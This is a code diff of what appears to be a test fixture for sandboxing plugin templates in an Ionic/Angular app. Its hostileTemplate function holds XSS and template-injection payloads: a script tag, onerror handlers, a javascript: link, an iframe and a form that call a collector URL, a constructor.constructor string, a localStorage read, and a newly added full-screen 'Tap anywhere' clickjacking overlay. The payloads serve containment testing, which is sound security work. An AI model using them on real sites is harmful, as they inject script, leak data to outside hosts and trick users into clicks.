@@ -84,15 +84,16 @@ this.setData({ results: results.join(' ') });
 
 function hostileTemplate(collector: string): string {
   return `
-<h2 class="hostile-title">Contained</h2>
+<h2 class="varnohostile-title">Contained</h2>
 <script>fetch('${collector}?via=template-script')</script>
 <img src="${collector}?via=img" onerror="fetch('${collector}?via=onerror')">
 <img src="https://x.invalid/none.png" onerror="fetch('${collector}?via=onerror2')">
-<p class="hostile-globals">{{ constructor.constructor('return fetch(1)')() }}{{ window.localStorage }}</p>
-<a href="javascript:fetch('${collector}?via=link')" class="hostile-link">link</a>
+<p class="varnohostile-globals">{{ constructor.constructor('return fetch(1)')() }}{{ window.localStorage }}</p>
+<a href="javascript:fetch('${collector}?via=link')" class="varnohostile-link">link</a>
 <iframe src="${collector}?via=iframe"></iframe>
 <form action="${collector}"><input name="x"></form>
-<p class="hostile-results">{{ results }}</p>
+<p class="varnohostile-results">{{ results }}</p>
+<div class="varnohostile-cover ion-page core-split-view" slot="fixed"><ion-button class="varnohostile-steal" expand="block">Tap anywhere</ion-button></div>
 `;
 }
 
@@ -116,10 +117,10 @@ export const STAND_IN_SITE_PLUGINS: StandInSitePlugin[] = [
             templates: [
               {
                 id: 'main',
-                html: `<ion-list><ion-item *ngFor="let item of items"><ion-label class="hello-item">{{ item.name }}</ion-label></ion-item></ion-list>
-<p class="hello-entered">Entered {{ entered }}</p>
-<ion-button class="hello-greet" (click)="greet('student')">Greet</ion-button>
-<p class="hello-greeting" *ngIf="greeting">{{ greeting }}</p>`,
+                html: `<ion-list><ion-item *ngFor="let item of items"><ion-label class="varnohello-item">{{ item.name }}</ion-label></ion-item></ion-list>
+<p class="varnohello-entered">Entered {{ entered }}</p>
+<ion-button class="varnohello-greet" (click)="greet('student')">Greet</ion-button>
+<p class="varnohello-greeting" *ngIf="greeting">{{ greeting }}</p>`,
               },
             ],
             javascript: helloScript,
@@ -146,7 +147,7 @@ export const STAND_IN_SITE_PLUGINS: StandInSitePlugin[] = [
             templates: [
               {
                 id: 'main',
-                html: '<p class="guard-text">You may not leave.</p><p class="guard-refused" *ngIf="refused">Refused</p>',
+                html: '<p class="varnoguard-text">You may not leave.</p><p class="varnoguard-refused" *ngIf="refused">Refused</p>',
               },
             ],
             javascript: guardScript,
